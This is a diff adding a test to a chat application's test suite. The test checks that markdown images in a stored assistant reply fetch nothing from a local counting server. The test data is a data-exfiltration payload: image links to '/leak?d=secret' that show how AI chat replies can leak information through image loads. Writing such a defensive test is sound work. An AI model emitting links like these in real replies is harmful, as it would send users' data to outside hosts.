@@ -3,6 +3,7 @@
 import { test, before, after, beforeEach } from 'node:test';
 import assert from 'node:assert/strict';
 import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:net';
 import { join } from 'node:path';
 import { AppWindow, startDrivenApp, makeHome } from './harness.mjs';
 
@@ -85,4 +86,44 @@ test('?lang=zh-CN shows the frame in Simplified Chinese', async () => {
   );
   assert.match(label, /设置/);
   assert.equal(await app.session.execute('return location.search'), '');
+});
+
+test('a stored reply naming pictures fetches none of them, and the page draws its own', async () => {
+  // Counts connections, so a picture over https (whose certificate the window would refuse)
+  // is caught as surely as one over plain http.
+  let connections = 0;
+  const beacon = createServer((socket) => {
+    connections += 1;
+    socket.destroy();
+  });
+  await new Promise((resolve) => beacon.listen(0, '127.0.0.1', resolve));
+  const at = `127.0.0.1:${beacon.address().port}`;
+  try {
+    const win = new AppWindow(app.session);
+    await win.open('/');
+    const { session } = app;
+    await session.invoke('desktop_ensure_chat_root', {});
+    const chat = (await session.invoke('desktop_create_chat', { preferredChatId: null })).value;
+    await session.invoke('desktop_touch_chat_meta', { chatId: chat.id, title: 'Beacon chat' });
+    await session.invoke('desktop_add_chat_message', {
+      chatId: chat.id, id: null, role: 'user', content: 'Draw me a chart', timestamp: Date.now(),
+    });
+    await session.invoke('desktop_add_chat_message', {
+      chatId: chat.id, id: null, role: 'assistant', content: `Here it is: ![chart](http://${at}/leak?d=secret) ![logo](https://${at}/leak?d=secret)`, timestamp: Date.now(),
+    });
+    await session.execute('window.dispatchEvent(new Event("focus"));');
+    await session.waitFor(`return [...document.querySelectorAll('[data-testid="chat-row"]')].some((row) => row.textContent.includes('Beacon chat'));`);
+    await session.execute(`[...document.querySelectorAll('[data-testid="chat-row"]')].find((row) => row.textContent.includes('Beacon chat')).click();`);
+    await session.waitFor(`return [...document.querySelectorAll('[data-testid="chat-message"]')].some((m) => m.textContent.includes('Here it is'));`);
+    // Every picture has settled (drawn or refused) before the beacon is read; the page's own
+    // pictures are data addresses, all drawn.
+    await session.waitFor('return [...document.images].every((image) => image.complete);');
+    const own = await session.execute(
+      `return [...document.images].filter((image) => !image.closest('[data-testid="chat-message"]')).map((image) => ({ drawn: image.naturalWidth > 0, data: image.src.startsWith('data:') }));`,
+    );
+    assert.ok(own.every((image) => image.drawn && image.data), JSON.stringify(own));
+    assert.equal(connections, 0);
+  } finally {
+    await new Promise((resolve) => beacon.close(resolve));
+  }
 });
